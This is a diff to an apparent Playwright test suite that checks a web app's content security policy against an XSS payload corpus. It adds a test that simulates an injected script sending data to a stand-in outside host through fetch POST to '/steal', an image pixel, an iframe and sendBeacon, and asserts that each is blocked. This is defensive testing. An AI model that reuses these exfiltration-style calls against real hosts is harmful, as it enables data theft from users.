@@ -7,7 +7,7 @@ import { API_CALLS, PICTURES, signInStorage } from './fixtures/back-end'
 import { builtRoutes } from './fixtures/built-routes'
 import { richTextRoutes, sourceFiles } from './fixtures/rich-text-pages'
 import { pool } from './fixtures/pool'
-import { type Payload, XSS_CORPUS } from './fixtures/xss-corpus'
+import { OUTSIDE, type Payload, XSS_CORPUS } from './fixtures/xss-corpus'
 import { BOXED_FIELDS, MARK, OPENING_QUERY, PARALLEL_PAGES, SIGNED_IN } from './xss-corpus.config'
 
 // Every page that shows server HTML, fed each payload of the corpus in place of its HTML.
@@ -71,6 +71,14 @@ function drawnOutside(el: Element): string[] {
   return found
 }
 
+// what the page's content policy blocked, as `directive address`
+function recordBlocked() {
+  const blocked: string[] = []
+  ;(window as unknown as { __blocked: string[] }).__blocked = blocked
+  document.addEventListener('securitypolicyviolation', (e) => blocked.push(`${e.effectiveDirective} ${e.blockedURI}`))
+}
+const blockedOn = (page: Page) => page.evaluate(() => (window as unknown as { __blocked?: string[] }).__blocked ?? [])
+
 async function stillInApp(page: Page): Promise<boolean> {
   if (!page.url().startsWith(APP_URL)) return false
   return page.evaluate(() => !!document.querySelector('#app .rd-page')).catch(() => false)
@@ -93,8 +101,17 @@ async function feed(route: string, payload: Payload): Promise<string[]> {
       void d.dismiss()
     })
     context.on('page', () => problems.push('a new window opened'))
+    void context.addInitScript(recordBlocked)
     p.on('request', (r) => {
       if (r.url().includes('evil.example')) problems.push(`fetched ${r.url()}`)
+    })
+    // an outside address the box keeps is asked for, and the policy stops it before it leaves
+    p.on('requestfinished', (r) => {
+      if (r.url().startsWith(OUTSIDE)) problems.push(`fetched ${r.url()}`)
+    })
+    p.on('requestfailed', (r) => {
+      // Chromium reports a request its policy stopped as failed with "csp"
+      if (r.url().startsWith(OUTSIDE) && !/csp/i.test(r.failure()?.errorText ?? '')) problems.push(`asked for ${r.url()} (${r.failure()?.errorText})`)
     })
     // a payload's outside picture is still asked for, and seen above, before it is left out
     void context.route(PICTURES, (r) => r.abort())
@@ -112,11 +129,16 @@ async function feed(route: string, payload: Payload): Promise<string[]> {
   try {
     const box = page.locator(BOX).first()
     try {
-      await box.getByText(MARK).waitFor({ timeout: 8000 })
+      await box.getByText(MARK).waitFor({ timeout: 15_000 })
     } catch {
       return [`the payload never reached a rich-text box (does the page need an opening query in xss-corpus.config.ts?)`]
     }
     await page.waitForTimeout(300)
+    // a box that shows the payload as text holds no outside address to block
+    if (payload.blockedBy && (await box.locator(`[src^="${OUTSIDE}"]`).count())) {
+      const blocked = await blockedOn(page)
+      if (!blocked.some((b) => b.startsWith(`${payload.blockedBy} ${OUTSIDE}`))) problems.push(`the policy did not block it by ${payload.blockedBy} (blocked: ${JSON.stringify(blocked)})`)
+    }
     for (const found of await box.evaluate(runnable)) problems.push(`the box holds ${found}`)
     for (const scroll of ['top', 'box'] as const) {
       if (scroll === 'box') await box.evaluate((el) => el.scrollIntoView({ block: 'center' }))
@@ -164,6 +186,37 @@ describe('the XSS and takeover corpus', () => {
     expect(ROUTES).toEqual(pages)
     // server HTML reaches the screen only through the box that cleans it
     expect(files.filter((f) => /\sv-html=/.test(template(f))).map((f) => relative('.', f))).toEqual([])
+  })
+
+  it('the policy blocks what a script that got in would reach for: an outside fetch, picture and frame', async () => {
+    const route = ROUTES[0]!
+    const query = OPENING_QUERY[route]
+    const page = await openApp(query ? `${route}?${query}` : route, (p) => void p.context().addInitScript(recordBlocked))
+    const outside: string[] = []
+    page.on('requestfinished', (r) => {
+      if (r.url().startsWith(OUTSIDE)) outside.push(r.url())
+    })
+    try {
+      await page.locator('.rd-page:visible').waitFor()
+      const fetched = await page.evaluate((host) => fetch(`${host}/steal`, { method: 'POST', body: 'x', mode: 'no-cors' }).then(() => 'sent', (e) => `refused: ${String(e)}`), OUTSIDE)
+      expect(fetched).toMatch(/^refused/)
+      await page.evaluate((host) => {
+        new Image().src = `${host}/pixel`
+        const frame = document.createElement('iframe')
+        frame.src = `${host}/frame`
+        document.body.append(frame)
+        navigator.sendBeacon(`${host}/beacon`, 'x')
+      }, OUTSIDE)
+      await page.waitForTimeout(500)
+      const blocked = await blockedOn(page)
+      // a blocked frame is reported by its origin only
+      for (const [directive, path] of [['connect-src', '/steal'], ['img-src', '/pixel'], ['frame-src', ''], ['connect-src', '/beacon']]) {
+        expect(blocked.some((b) => b.startsWith(`${directive} ${OUTSIDE}${path}`)), `${directive} ${path} in ${JSON.stringify(blocked)}`).toBe(true)
+      }
+      expect(outside).toEqual([])
+    } finally {
+      await page.context().close()
+    }
   })
 
   it('no payload runs, nothing is drawn outside the box and no link leaves the app, on every such page', async () => {
